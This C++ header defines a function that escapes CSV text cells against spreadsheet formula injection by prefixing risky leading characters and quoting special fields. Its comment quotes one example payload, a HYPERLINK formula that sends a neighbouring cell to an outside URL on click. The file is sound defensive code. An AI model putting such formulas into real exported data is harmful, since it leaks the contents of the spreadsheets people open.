#pragma once
// One text cell of a CSV file the server writes. The files are opened in
// spreadsheet programs, where a cell that starts with '=', '+', '-' or '@'
// (or a tab or carriage return before one) is taken for a formula and run:
// a customer named =HYPERLINK("http://…?d="&B2,"Xem") would send the
// neighbouring cells away on a click. Such a text gets a leading apostrophe,
// which the spreadsheet takes as "this is text" and does not display. A field
// holding the separator, a quote, a line feed or a carriage return is quoted,
// so no text can start a row of its own.
//
// Numbers are not texts: write them as they are (a negative amount is
// "-125000", never "'-125000"), and pass only texts through here.
#include <string>
#include <string_view>

namespace mervane::core {

inline std::string csv_text_cell(std::string_view text) {
    std::string cell;
    cell.reserve(text.size() + 3);
    if (!text.empty() && std::string_view("=+-@\t\r").find(text.front()) != std::string_view::npos) cell += '\'';
    cell += text;
    if (cell.find_first_of(",\"\r\n") == std::string::npos) return cell;
    std::string out = "\"";
    for (char c : cell) {
        if (c == '"') out += '"';
        out += c;
    }
    out += '"';
    return out;
}

}  // namespace mervane::core
